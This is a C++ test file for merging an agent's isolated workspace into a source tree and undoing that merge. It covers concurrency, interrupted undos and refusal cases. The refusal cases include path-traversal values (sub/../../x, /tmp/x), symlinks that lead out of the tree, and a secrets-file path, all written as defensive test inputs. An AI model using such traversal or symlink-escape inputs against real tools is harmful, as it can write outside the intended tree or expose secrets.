/*
 * Tests merging a worker's workspace back into the source tree and undoing that merge, using real
 * git repositories, plain directories and a state database. A typical test makes a workspace,
 * edits files in it, builds a report of the changes and merges it, then checks the source tree,
 * the stored merge artifact and the error text. A merge starts from a report in hand or from the
 * id of a stored workstream; an undo takes a merge artifact's id or picks the latest merge. Some
 * tests kill a merge or an undo part-way in a child process, others bring in records by import.
 * Threads and child processes that merge or undo open their own state on the same database path.
 */
#include "agentic/merge/merge.hpp"

#include <fmt/format.h>
#include <fmt/ranges.h>
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <thread>
#include <vector>

#include "agentic/agentic_fixture.hpp"
#include "agentic/changes/changes.hpp"
#include "agentic/changes/workstream_diff.hpp"
#include "agentic/workspace/workspace.hpp"
#include "sqlite/sqlite.hpp"
#include "state/artifact_store.hpp"
#include "state/record_json_value.hpp"
#include "state/records.hpp"
#include "state/state_transfer.hpp"
#include "support/files.hpp"
#include "time/timestamp.hpp"
#include "tools/file/backup.hpp"

namespace kelvane::agentic {
namespace {

namespace stdfs = std::filesystem;

// Serves as the id of both the workspace and its report. The workspace directory is named after
// it, and it comes back as the scope of merge artifacts and in the error texts.
const std::string kMergeTestId = "ws_0123456789abcdef0123456789abcdef";

/// The report of the workspace `ws` as its run stores it, safe to merge.
WorkstreamReport ready_report(const IsolatedWorkspace& ws) {
  WorkstreamReport r;
  r.id = kMergeTestId;
  r.label = "worker-1";
  r.source_root = ws.source_root;
  r.workspace_path = ws.path;
  r.isolation = ws.isolation;
  r.status = "ready_to_merge";
  // The changes are collected at this moment, so a test has to finish its edits in the workspace
  // before it asks for the report. The mark for merging is set by hand; no verification runs here.
  r.changed_files = collect_changed_files(ws);
  r.safe_to_merge = true;
  return r;
}

/// Why `merge` refused; "no error" when it did not.
std::string refusal_of(const std::function<void()>& merge) {
  // Catches Error and lets an unrelated exception through to fail the test, unlike the fixture's
  // error_of, which turns whatever derives from std::exception into text.
  try {
    merge();
  } catch (const Error& e) {
    return e.what();
  }
  return "no error";
}

// Holds one world and one open state for tests that follow a single workspace through several
// steps. The table-driven tests use plain TEST and build a new world for each case, so that no
// case sees another's files or records.
class AgenticMerge : public ::testing::Test {
 protected:
  AgenticMerge() : state_(state::LocalState::open(w_.config().paths.state_db_path)) {}

  /// A worktree of "repo" (a.txt, b.txt, sub/c.txt committed).
  IsolatedWorkspace worktree() {
    // The three files are committed before the workspace is made, so they are the starting point
    // that later changes are measured against.
    w_.make_repo("repo", {{"a.txt", "a\n"}, {"b.txt", "b\n"}, {"sub/c.txt", "c\n"}});
    return create_isolated_workspace(w_.config(), w_.root() / "repo", kMergeTestId);
  }

  WorkstreamReport report_of(const IsolatedWorkspace& ws) { return ready_report(ws); }

  std::string error_of(const std::function<void()>& f) {
    try {
      f();
    } catch (const std::exception& e) {
      return e.what();
    }
    return "no error";
  }

  std::size_t merge_count() {
    // The kind keeps workstream artifacts out of the count, so a test may store its report as well
    // and still expect exactly one merge.
    return state_.artifacts().list_agentic_artifacts(std::string("merge"), 200).size();
  }

  // Must be declared before `state_`: members are initialised in the order of declaration, and the
  // constructor takes the database path from this world.
  test::AgenticWorld w_;
  state::LocalState state_;
};

TEST_F(AgenticMerge, MergeThenUndo) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  testing::write_text(ws.path / "newdir/n.txt", "n\n");
  // The explicit length keeps the zero byte, at which a plain literal would end. Bytes that are
  // not text are accepted for a file the merge creates; the refusal of non-text files, tested
  // further down, concerns a target that already exists.
  testing::write_text(ws.path / "newdir/deep/bin.dat", std::string("\0\xff", 2));
  const WorkstreamReport report = report_of(ws);

  const MergeOutcome merged = merge_workstream_report(state_, report);
  EXPECT_EQ(merged.summary, "merged 3 file(s)");
  // The applied files are listed in path order, not in the order they were written above, and the
  // restore entries follow the same order.
  EXPECT_EQ(merged.applied_files, (std::vector<std::string>{"a.txt", "newdir/deep/bin.dat", "newdir/n.txt"}));
  EXPECT_EQ(w_.read("repo/a.txt"), "a merged\n");
  EXPECT_EQ(w_.read("repo/newdir/deep/bin.dat"), std::string("\0\xff", 2));

  const auto row = state_.artifacts().get_agentic_artifact(merged.artifact_id);
  ASSERT_TRUE(row);
  EXPECT_EQ(row->kind, "merge");
  EXPECT_EQ(row->scope, kMergeTestId);
  EXPECT_EQ(row->title, "Merge " + kMergeTestId);
  const MergeArtifact artifact = MergeArtifact::deserialize(row->payload);
  ASSERT_EQ(artifact.restore_files.size(), 3u);
  // An entry for a file that existed holds its earlier text. For a file the merge created,
  // `existed` is false and the content is null, which tells undo to remove the file rather than
  // write an empty one.
  EXPECT_TRUE(artifact.restore_files[0].existed);
  EXPECT_EQ(artifact.restore_files[0].content, "a\n");
  EXPECT_FALSE(artifact.restore_files[1].existed);
  EXPECT_EQ(artifact.restore_files[1].content, std::nullopt);
  EXPECT_TRUE(row->payload["restore_files"][1]["content"].is_null());
  EXPECT_TRUE(row->payload["undone_at"].is_null());

  // Without an id the undo picks the latest merge, and the outcome repeats that merge's artifact
  // id and file list.
  const MergeOutcome undone = undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(undone.summary, "merge undone");
  EXPECT_EQ(undone.artifact_id, merged.artifact_id);
  EXPECT_EQ(undone.applied_files, merged.applied_files);
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir/n.txt"));
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/newdir/deep/bin.dat"));
  // Undoing updates the merge's own row instead of adding another, so the id stays valid and the
  // title tells the two states apart.
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(merged.artifact_id)->title, "Merge undone");
  // An undo without an id still lands on this merge and reports it as undone; it does not claim
  // that there is no merge.
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }),
            "merge " + artifact.id + " was already undone");
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, merged.artifact_id); }),
            "merge " + artifact.id + " was already undone");
}

// A second merge recorded the merged text as the earlier one, so undoing it
// changed nothing while saying it had.
TEST_F(AgenticMerge, ASecondMergeIsRefusedUntilTheFirstIsUndone) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "b.txt", "b merged\n");
  const WorkstreamReport report = report_of(ws);
  // Merging by id needs a stored workstream, and this row is also where the merge and the undo
  // write back the status, the title and the id of the merge artifact.
  const auto stored = state_.artifacts().record_agentic_artifact(
      "workstream", "arun_1", "worker-1 ready_to_merge", report.to_value());
  const MergeOutcome merged = merge_workstream_by_id(state_, kMergeTestId);
  auto row = state_.artifacts().get_agentic_artifact(stored.id);
  EXPECT_EQ(row->payload["status"], "merged");
  EXPECT_EQ(row->payload["merge_artifact_id"], merged.artifact_id);
  EXPECT_EQ(row->title, "worker-1 merged");

  const std::string refused = "workstream " + kMergeTestId + " is already merged";
  // The workstream can be named by its own id or by the id of its artifact row, and the refusal is
  // the same for both, quoting the workstream's id.
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, kMergeTestId); }), refused);
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, stored.id); }), refused);
  // The report as a run holds it still says "ready_to_merge".
  EXPECT_EQ(error_of([&] { merge_workstream_report(state_, report); }), refused);
  EXPECT_EQ(merge_count(), 1u);

  (void)undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(w_.read("repo/b.txt"), "b\n");
  row = state_.artifacts().get_agentic_artifact(stored.id);
  // Undo takes back the three things the merge had changed in this row: the status, the title and
  // the link to the merge artifact, which becomes null again.
  EXPECT_EQ(row->payload["status"], "ready_to_merge");
  EXPECT_TRUE(row->payload["merge_artifact_id"].is_null());
  EXPECT_EQ(row->title, "worker-1 ready_to_merge");
  // Undone, it may be merged again.
  EXPECT_EQ(merge_workstream_by_id(state_, kMergeTestId).summary, "merged 1 file(s)");
  EXPECT_EQ(w_.read("repo/b.txt"), "b merged\n");
}

// An undo whose write of the workstream's status fails (a full disk, a
// busy database) still undid the merge: the status left at "merged" must
// not refuse the next merge.
TEST_F(AgenticMerge, AnUndoThatCouldNotStoreTheStatusLeavesTheWorkstreamMergeable) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "b.txt", "b merged\n");
  const auto stored = state_.artifacts().record_agentic_artifact(
      "workstream", "arun_1", "worker-1 ready_to_merge", report_of(ws).to_value());
  (void)merge_workstream_by_id(state_, kMergeTestId);
  // The trigger aborts updates of workstream rows alone. The merge's row can still be updated, so
  // undo is able to record itself and fails just at the status. A trigger belongs to the database,
  // not to the connection that made it, so it also affects the connections that undo uses.
  state_.connect().execute_batch(
      "CREATE TRIGGER refuse_workstream_update BEFORE UPDATE ON agentic_artifacts "
      "WHEN OLD.kind = 'workstream' BEGIN SELECT RAISE(ABORT, 'database or disk is full'); END;");
  // The failed status write is not reported as a failed undo, because the files are back and the
  // merge record says so.
  EXPECT_EQ(undo_merge_by_id(state_, std::nullopt).summary, "merge undone");
  EXPECT_EQ(w_.read("repo/b.txt"), "b\n");
  EXPECT_EQ(state_.artifacts().get_agentic_artifact(stored.id)->payload["status"], "merged");
  state_.connect().execute_batch("DROP TRIGGER refuse_workstream_update");

  // The row still says "merged" here and the merge goes through all the same, so whether a
  // workstream counts as merged has to be settled by the merge's own record, not by this field
  // alone.
  EXPECT_EQ(merge_workstream_by_id(state_, kMergeTestId).summary, "merged 1 file(s)");
  EXPECT_EQ(w_.read("repo/b.txt"), "b merged\n");
  // Merged again, it is refused again until that merge is undone.
  EXPECT_EQ(error_of([&] { merge_workstream_by_id(state_, kMergeTestId); }),
            "workstream " + kMergeTestId + " is already merged");
}

// An undo that stopped part-way (a kill, a full disk) could never be
// finished: every later one refused the files it had already put back.
TEST_F(AgenticMerge, AnInterruptedUndoCanBeRunAgain) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  testing::write_text(ws.path / "b.txt", "b merged\n");
  testing::write_text(ws.path / "new.txt", "n\n");
  const MergeOutcome merged = merge_workstream_report(state_, report_of(ws));
  // What the first, interrupted, undo had done.
  w_.write("repo/a.txt", "a\n");
  stdfs::remove(w_.root() / "repo/new.txt");
  // At this point a.txt has its old text, new.txt is gone and b.txt is still merged. Undo
  // therefore has to accept a file in either state, as the merge left it or as it was before, and
  // bring the rest along.
  const MergeOutcome undone = undo_merge_by_id(state_, merged.artifact_id);
  EXPECT_EQ(undone.summary, "merge undone");
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
  EXPECT_EQ(w_.read("repo/b.txt"), "b\n");
  EXPECT_FALSE(stdfs::exists(w_.root() / "repo/new.txt"));
  // An empty status means that the tree equals its commit again, with no stray file left by either
  // undo.
  EXPECT_EQ(w_.git("repo", {"status", "--porcelain"}), "");
}

TEST_F(AgenticMerge, UndoRefusesAFileChangedSinceTheMerge) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  testing::write_text(ws.path / "b.txt", "b merged\n");
  (void)merge_workstream_report(state_, report_of(ws));
  w_.write("repo/b.txt", "user edit after merge\n");
  // a.txt comes before b.txt in the list and is untouched by the user, yet it must not be
  // restored: the check of the whole list has to come before the first write.
  EXPECT_EQ(error_of([&] { undo_merge_by_id(state_, std::nullopt); }), "file changed since merge: b.txt");
  EXPECT_EQ(w_.read("repo/a.txt"), "a merged\n");  // nothing restored
  // Putting the merged text back lifts the refusal, since what counts is the content of the file
  // and not that it was written to in between.
  w_.write("repo/b.txt", "b merged\n");
  (void)undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
}

// Two merges of one workstream at once, as from two runs or two terminals:
// one writes, the other then finds the first one's work uncommitted.
TEST_F(AgenticMerge, TwoMergesAtOnceMergeOnce) {
  const IsolatedWorkspace ws = worktree();
  testing::write_text(ws.path / "a.txt", "a merged\n");
  const WorkstreamReport report = report_of(ws);
  // The vector has its full size before the threads start and is not resized while they run, so
  // each thread can write to its own element without a lock.
  std::vector<std::string> results(2);
  {
    // A jthread joins when it is destroyed, so the end of this block waits for both merges and the
    // results can be read after it.
    std::vector<std::jthread> threads;
    for (std::string& result : results) {
      threads.emplace_back([&] {
        // Each thread opens its own state on the shared database, as two separate processes would,
        // so the two merges have to be kept apart by something outside the state object.
        const state::LocalState own = state::LocalState::open(w_.config().paths.state_db_path);
        result = error_of([&] { (void)merge_workstream_report(own, report); });
      });
    }
  }
  // Either thread may win. Sorting puts "no error" before "workstream ...", which makes the
  // comparison independent of the winner.
  std::sort(results.begin(), results.end());
  EXPECT_EQ(results,
            (std::vector<std::string>{"no error", "workstream " + kMergeTestId + " is already merged"}));
  EXPECT_EQ(merge_count(), 1u);
  (void)undo_merge_by_id(state_, std::nullopt);
  EXPECT_EQ(w_.read("repo/a.txt"), "a\n");
}

TEST_F(AgenticMerge, RefusalsChangeNothing) {
  // `setup` changes the report, the workspace or the source tree of a world that could otherwise
  // be merged, and `want` is the exact refusal. An empty `want` stands for the message that is
  // checked by its beginning alone, with the actual text shown on failure.
  struct Case {
    const char* name;
    std::function<void(test::AgenticWorld&, const IsolatedWorkspace&, WorkstreamReport&)> setup;
    std::string want;
  } cases[] = {
      {"not safe",
       [](auto&, auto&, WorkstreamReport& r) {
         // Both reasons have to show up in the message, joined by a semicolon and in the order of
         // the list.
         r.safe_to_merge = false;
         r.risk_reasons = {"verification did not pass", "worker did not change files"};
       },
       "workstream " + kMergeTestId +
           " is not marked safe to merge: verification did not pass; worker did not change files"},
      {"deletion",
       [](auto&, auto&, WorkstreamReport& r) {
         // b.txt still exists in the workspace; the status given in the report is enough for the
         // refusal.
         r.changed_files.push_back({"b.txt", "deleted"});
       },
       "refusing to auto-merge deletion b.txt"},
      {"high-risk",
       [](auto&, auto&, WorkstreamReport& r) {
         // No such file is created in the workspace. The refusal has to come from the path's name,
         // before the merge looks for the file's content.
         r.changed_files.push_back({"config/secrets.yaml", "created"});
       },
       "refusing to auto-merge high-risk path config/secrets.yaml"},
      {"rename",
       [](auto&, auto&, WorkstreamReport& r) {
         // An entry with an arrow names two paths at once and is refused, since it is no single
         // path that could be copied.
         r.changed_files.push_back({"b.txt -> d.txt", "modified"});
       },
       "refusing to auto-merge renamed or quoted path b.txt -> d.txt"},
      {"quoted",
       [](auto&, auto&, WorkstreamReport& r) {
         // The entry holds its quotation marks and the backslash as characters, the way git prints
         // an awkward name, so it is not a usable path as it stands.
         r.changed_files.push_back({"\"a\\tb\"", "created"});
       },
       "refusing to auto-merge renamed or quoted path \"a\\tb\""},
      {"absolute",
       [](auto&, auto&, WorkstreamReport& r) {
         r.changed_files.push_back({"/tmp/x", "created"});
       },
       "refusing to auto-merge unsafe path /tmp/x"},
      {"parent",
       [](auto&, auto&, WorkstreamReport& r) {
         // One step down and two up ends beside the source root, not below it: from repo/sub the
         // path leads to x in the directory that holds repo.
         r.changed_files.push_back({"sub/../../x", "created"});
       },
       "refusing to auto-merge unsafe path sub/../../x"},
      {"workspace elsewhere",
       [](test::AgenticWorld& w, auto&, WorkstreamReport& r) {
         // The file exists in the other directory, so the merge could read it; what must stop it
         // is that the directory does not lie among the agentic workspaces.
         w.write("elsewhere/a.txt", "evil\n");
         r.workspace_path = w.root() / "elsewhere";
       },
       ""},
      {"link in the workspace",
       [](test::AgenticWorld& w, const IsolatedWorkspace& ws, WorkstreamReport& r) {
         // The link leads to a file that could be copied, so the merge has to look at the entry
         // itself and not at what it points to.
         stdfs::create_symlink(w.root() / "repo/b.txt", ws.path / "key.txt");
         r.changed_files.push_back({"key.txt", "created"});
       },
       "refusing to auto-merge non-regular file key.txt"},
      {"link in the source tree",
       [](test::AgenticWorld& w, const IsolatedWorkspace& ws, WorkstreamReport& r) {
         // In the source tree `out` is a link to a directory beside the repository. Writing
         // out/x.txt through it would put the file there, outside the tree that is being merged
         // into.
         w.mkdir("outside");
         stdfs::create_symlink(w.root() / "outside", w.root() / "repo/out");
         testing::write_text(ws.path / "out/x.txt", "x\n");
         r.changed_files.push_back({"out/x.txt", "created"});
       },
       "refusing to auto-merge through symbolic link out/x.txt"},
      {"binary target",
       [](test::AgenticWorld& w, const IsolatedWorkspace&, WorkstreamReport&) {
         // The bytes ff fe are not UTF-8 text. They are committed so that the target counts as
         // clean and the refusal for uncommitted changes does not come first.
         w.write("repo/a.txt", std::string("\xff\xfe", 2));
         w.git("repo", {"commit", "-qam", "binary"});
       },
       "refusing to auto-merge non-text file a.txt"},
      {"uncommitted target",
       [](test::AgenticWorld& w, auto&, WorkstreamReport&) { w.write("repo/a.txt", "user edit\n"); },
       "refusing to auto-merge over uncommitted changes a.txt"},
      {"untracked user file where a file is created",
       [](test::AgenticWorld& w, const IsolatedWorkspace& ws, WorkstreamReport& r) {
         // The user's file is in no commit, so a merge over it would replace text that git could
         // not give back. Untracked files have to count as uncommitted changes here.
         testing::write_text(ws.path / "new.txt", "worker\n");
         w.write("repo/new.txt", "user\n");
         r.changed_files.push_back({"new.txt", "created"});
       },
       "refusing to auto-merge over uncommitted changes new.txt"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    test::AgenticWorld w;
    w.make_repo("repo", {{"a.txt", "a\n"}, {"b.txt", "b\n"}});
    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kMergeTestId);
    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
    testing::write_text(ws.path / "a.txt", "a merged\n");
    WorkstreamReport r;
    r.id = kMergeTestId;
    r.source_root = ws.source_root;
    r.workspace_path = ws.path;
    r.isolation = ws.isolation;
    // A change that could be merged stands first in the list, before `setup` adds the refused one.
    // That a.txt keeps its text shows that the checks are finished before anything is copied.
    r.changed_files = {{"a.txt", "modified"}};
    r.safe_to_merge = true;
    c.setup(w, ws, r);
    // Read after `setup`, because some cases change a.txt in the source tree themselves.
    const std::string before = w.read("repo/a.txt");
    std::string got = "no error";
    try {
      (void)merge_workstream_report(state, r);
    } catch (const Error& e) {
      got = e.what();
    }
    // This message goes on after the fixed words, so the beginning is compared and the rest left
    // open.
    if (c.want.empty()) {
      EXPECT_TRUE(got.starts_with("refusing to merge a workspace outside the agentic workspaces")) << got;
    } else {
      EXPECT_EQ(got, c.want);
    }
    EXPECT_EQ(w.read("repo/a.txt"), before);
    EXPECT_TRUE(state.artifacts().list_agentic_artifacts(std::string("merge"), 200).empty());
  }
}

// What a worker does in its worktree, read back through git and refused at
// the merge, with the source tree and the merge records untouched.
TEST(AgenticMergeOfAWorktree, DeletionsRenamesAndAwkwardNamesAreRefused) {
  struct Case {
    const char* name;
    std::function<void(test::AgenticWorld&, const stdfs::path&)> work;
    // What collecting the changes must return for the worker's action. Awkward names arrive in
    // git's quoted form: a line break as \n, and the byte ff as the octal \377, since 3*64 + 7*8 +
    // 7 = 255.
    std::vector<ChangedFile> changes;
    std::string want;
  } cases[] = {
      {"plain move",
       [](auto&, const stdfs::path& ws) { stdfs::rename(ws / "a.txt", ws / "moved.txt"); },
       {{"a.txt", "deleted"}, {"moved.txt", "created"}},
       "refusing to auto-merge deletion a.txt"},
      {"git mv",
       [](test::AgenticWorld& w, const stdfs::path&) {
         // A move made through git is staged and is listed as one rename entry with an arrow,
         // whereas the plain rename above shows up as a deletion and a creation. Both must end in
         // a refusal, by different rules.
         w.git("data/agentic/workspaces/" + kMergeTestId, {"mv", "a.txt", "moved.txt"});
       },
       {{"a.txt -> moved.txt", "modified"}},
       "refusing to auto-merge renamed or quoted path a.txt -> moved.txt"},
      {"git rm",
       [](test::AgenticWorld& w, const stdfs::path&) {
         w.git("data/agentic/workspaces/" + kMergeTestId, {"rm", "-q", "a.txt"});
       },
       {{"a.txt", "deleted"}},
       "refusing to auto-merge deletion a.txt"},
      {"name with a line break",
       [](auto&, const stdfs::path& ws) { testing::write_text(ws / "b\nc.txt", "x\n"); },
       {{"\"b\\nc.txt\"", "created"}},
       "refusing to auto-merge renamed or quoted path \"b\\nc.txt\""},
      {"name not UTF-8",
       [](auto&, const stdfs::path& ws) { testing::write_text(ws / "bad\xff.txt", "x\n"); },
       {{"\"bad\\377.txt\"", "created"}},
       "refusing to auto-merge renamed or quoted path \"bad\\377.txt\""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    test::AgenticWorld w;
    w.make_repo("repo", {{"a.txt", "a\n"}});
    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kMergeTestId);
    // The git commands of the cases run inside the workspace, so the test makes no sense if it
    // came out as a plain copy.
    ASSERT_EQ(ws.isolation, "git_worktree");
    c.work(w, ws.path);
    WorkstreamReport r;
    r.id = kMergeTestId;
    r.source_root = ws.source_root;
    r.workspace_path = ws.path;
    r.isolation = ws.isolation;
    r.changed_files = collect_changed_files(ws);
    r.safe_to_merge = true;
    // Comparing the list before the merge tells a failure to read the changes from a failure to
    // refuse them.
    EXPECT_EQ(r.changed_files, c.changes);
    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
    std::string got = "no error";
    try {
      (void)merge_workstream_report(state, r);
    } catch (const Error& e) {
      got = e.what();
    }
    EXPECT_EQ(got, c.want);
    // The worktree belongs to the same repository, so the status also shows that a staged move or
    // removal there leaves the source tree's own index alone.
    EXPECT_EQ(w.git("repo", {"status", "--porcelain"}), "");
    EXPECT_EQ(w.read("repo/a.txt"), "a\n");
    EXPECT_TRUE(state.artifacts().list_agentic_artifacts(std::string("merge"), 200).empty());
  }
}

// The tools' backups and what the project's ignore rules leave out (a
// check's caches) were counted as the worker's changes and merged; outside
// git an existing cache made the merge refuse "non-text file".
TEST(AgenticMergeOfTheToolsFiles, BackupsAndIgnoredFilesAreNoChange) {
  struct Case {
    const char* name;
    // Chooses between a git worktree and a plain copy. The expected changes are the same for both,
    // so the .gitignore has to count outside a repository too.
    bool repository;
    std::vector<ChangedFile> changes;
  } cases[] = {
      {"worktree", true, {{"a.txt", "modified"}, {"newdir/x.txt", "created"}}},
      {"copy outside git", false, {{"a.txt", "modified"}, {"newdir/x.txt", "created"}}},
  };
  // The length is given because the text begins with a zero byte: 0, 1 and the letters o, l, d
  // make 5.
  const std::string old_cache("\0\1old", 5);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    test::AgenticWorld w;
    const std::vector<std::pair<std::string, std::string>> files = {
        {"a.txt", "a\n"}, {"app.py", "print(1)\n"}, {".gitignore", "__pycache__/\n"}};
    if (c.repository) {
      w.make_repo("proj", files);
    } else {
      for (const auto& [path, text] : files) w.write("proj/" + path, text);
    }
    // Written after the repository was made, so it is in no commit. The source tree then has a
    // cache of its own whose bytes must survive the merge.
    w.write("proj/__pycache__/app.cpython-311.pyc", old_cache);
    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "proj", kMergeTestId);
    ASSERT_EQ(ws.isolation, c.repository ? "git_worktree" : "temp_copy");

    // The backup is made before the write, as an editing tool would do it. The second backup
    // further down belongs to a file that did not exist at the start, so backups beside new files
    // are covered as well.
    tools::create_backup(ws.path / "a.txt");
    testing::write_text(ws.path / "a.txt", "a merged\n");
    testing::write_text(ws.path / "newdir/x.txt", "x1\n");
    tools::create_backup(ws.path / "newdir/x.txt");
    testing::write_text(ws.path / "newdir/x.txt", "x2\n");
    // What running the check writes.
    testing::write_text(ws.path / "__pycache__/app.cpython-311.pyc", std::string("\0\2new", 5));
    // One cache file has a counterpart in the source tree and this one has none, so both a change
    // and a creation in the ignored directory are covered.
    testing::write_text(ws.path / "__pycache__/extra.cpython-311.pyc", std::string("\0\3", 2));
    // Makes sure that a backup really lies in the workspace; without it, the absence of backups
    // from the list of changes would prove nothing.
    ASSERT_TRUE(stdfs::exists(ws.path / "a.txt.kelvane.bak"));

    WorkstreamReport r;
    r.id = kMergeTestId;
    r.source_root = ws.source_root;
    r.workspace_path = ws.path;
    r.isolation = ws.isolation;
    r.changed_files = collect_changed_files(ws);
    r.safe_to_merge = true;
    EXPECT_EQ(r.changed_files, c.changes);

    const state::LocalState state = state::LocalState::open(w.config().paths.state_db_path);
    const MergeOutcome merged = merge_workstream_report(state, r);
    EXPECT_EQ(merged.applied_files, (std::vector<std::string>{"a.txt", "newdir/x.txt"}));
    EXPECT_EQ(w.read("proj/a.txt"), "a merged\n");
    EXPECT_EQ(w.read("proj/newdir/x.txt"), "x2\n");
    // The workspace holds a newer version of this file, so the old bytes show that the merge
    // applied the listed changes and did not copy the directory as a whole.
    EXPECT_EQ(w.read("proj/__pycache__/app.cpython-311.pyc"), old_cache);
    EXPECT_FALSE(stdfs::exists(w.root() / "proj/__pycache__/extra.cpython-311.pyc"));
    for (const auto& entry : stdfs::recursive_directory_iterator(w.root() / "proj")) {
      EXPECT_FALSE(entry.path().string().ends_with(".kelvane.bak")) << entry.path();
    }
  }
}

// git's quoted listing gave such names 0/0 line counts and made the merge
// refuse them as "renamed or quoted".
TEST_F(AgenticMerge, NamesWithBlanksOrLettersOutsideAsciiArePlainPaths) {
  // The bytes C3 AF are one letter in UTF-8. By default git prints such names quoted with octal
  // escapes, a form that could not be opened as a path.
  w_.make_repo("repo", {{"my notes.txt", "one\ntwo\n"}, {"na\xC3\xAFve.txt", "a\n"}});
  const IsolatedWorkspace ws = create_isolated_workspace(w_.config(), w_.root() / "repo", kMergeTestId);
  testing::write_text(ws.path / "my notes.txt", "one\nTWO\n");
  testing::write_text(ws.path / "na\xC3\xAFve.txt", "a\nb\nc\n");
  testing::write_text(ws.path / "caf\xC3\xA9 dir/n\xC3\xB8tes.md", "new\n");
  WorkstreamReport report = report_of(ws);
  EXPECT_EQ(report.changed_files, (std::vector<ChangedFile>{{"caf\xC3\xA9 dir/n\xC3\xB8tes.md", "created"},
                                                            {"my notes.txt", "modified"},
                                                            {"na\xC3\xAFve.txt", "modified"}}));
  const std::string diff = collect_diff(ws, report.changed_files);
  // The two numbers are lines added and removed: the new file has 1 and 0, replacing "two" by
  // "TWO" counts as 1 and 1, and two further lines make 2 and 0. They come out right only if the
  // names in the diff are matched with the plain paths.
  EXPECT_EQ(diff_stats_for_changes(ws, report.changed_files, diff),
            (std::vector<DiffStat>{{"caf\xC3\xA9 dir/n\xC3\xB8tes.md", "created", 1, 0},
                                   {"my notes.txt", "modified", 1, 1},
                                   {"na\xC3\xAFve.txt", "modified", 2, 0}}));

  const MergeOutcome merged = merge_workstream_report(state_, report);
  EXPECT_EQ(merged.applied_files, (std::vector<std::string>{"caf\xC3\xA9 dir/n\xC3\xB8tes.md", "my notes.txt",
                                                            "na\xC3\xAFve.txt"}));
  EXPECT_EQ(w_.read("repo/my notes.txt"), "one\nTWO\n");
  EXPECT_EQ(w_.read("repo/na\xC3\xAFve.txt"), "a\nb\nc\n");
  EXPECT_EQ(w_.read("repo/caf\xC3\xA9 dir/n\xC3\xB8tes.md"), "new\n");
}

// Runs `body` in a child process; its wait status (exit 1 when it threw).
int status_of_child(const std::function<void()>& body) {
  // A child inherits a copy of the parent's memory, open database handles included, and SQLite
  // connections must not be carried across a fork. The bodies passed in here therefore open their
  // own state inside the child.
  const pid_t pid = ::fork();
  if (pid == 0) {
    int code = 0;
    // No exception may leave this block: the child would unwind into the test runner and go on as
    // a second copy of it. For the same reason it ends with _exit, which skips the exit handlers
    // and the buffered output taken over from the parent.
    try {
      body();
    } catch (...) {
      code = 1;
    }
    ::_exit(code);
  }
  int status = 0;
  ::waitpid(pid, &status, 0);
  // This is the raw wait status, to be read with WIFSIGNALED and WTERMSIG; a body that was killed
  // by a signal never reaches the exit code.
  return status;
}

// A merge killed part-way left files half-applied (or torn) and no record
// of them, so nothing could take them back.
TEST(AgenticMergeKilled, LeavesOldOrNewFilesAndIsTakenBackByWhatComesNext) {
  constexpr std::size_t kFiles = 300;
  constexpr std::size_t kExisting = 250;  // the merge creates the others
  // Even numbers go to `top` and odd ones to `sub`, so both directories hold replaced and created
  // files: f249 is in `sub` and replaced, f250 in `top` and created.
  const auto name = [](std::size_t i) { return fmt::format("{}/f{:03}.txt", i % 2 == 0 ? "top" : "sub", i); };
  const auto old_text = [](std::size_t i) { return "old " + std::to_string(i) + "\n"; };
  // The new text is over 5,000 bytes long and ends with the file's number, so a file cut short or
  // filled with another file's text matches neither version.
  const auto new_text = [](std::size_t i) { return std::string(5000, 'n') + std::to_string(i) + "\n"; };
  struct Case {
    // The merge reports its progress as a count, and it also reports 0 before the first file. The
    // case with kFiles dies after the last file was written but before the merge was finished.
    std::size_t kill_at;  // files written when the kill comes
    std::string next;
  } cases[] = {{0, "list"}, {1, "merge"}, {150, "undo"}, {150, "list"}, {kFiles, "merge"}, {kFiles, "undo"}};
  for (const Case& c : cases) {
    SCOPED_TRACE("killed after " + std::to_string(c.kill_at) + " files, then " + c.next);
    test::AgenticWorld w;
    std::vector<std::pair<std::string, std::string>> files;
    for (std::size_t i = 0; i < kExisting; ++i) files.emplace_back(name(i), old_text(i));
    w.make_repo("repo", files);
    const IsolatedWorkspace ws = create_isolated_workspace(w.config(), w.root() / "repo", kMergeTestId);
    // The loop runs over all 300 numbers: the first 250 files are replaced and the last 50 are
    // new.
    for (std::size_t i = 0; i < kFiles; ++i) testing::write_text(ws.path / name(i), new_text(i));
    WorkstreamReport r;
    r.id = kMergeTestId;
    r.source_root = ws.source_root;
    r.workspace_path = ws.path;
    r.isolation = ws.isolation;
    r.changed_files = collect_changed_files(ws);
    r.safe_to_merge = true;
    ASSERT_EQ(r.changed_files.size(), kFiles);

    const int status = status_of_child([&] {
      const state::LocalState own = state::LocalState::open(w.config().paths.state_db_path);
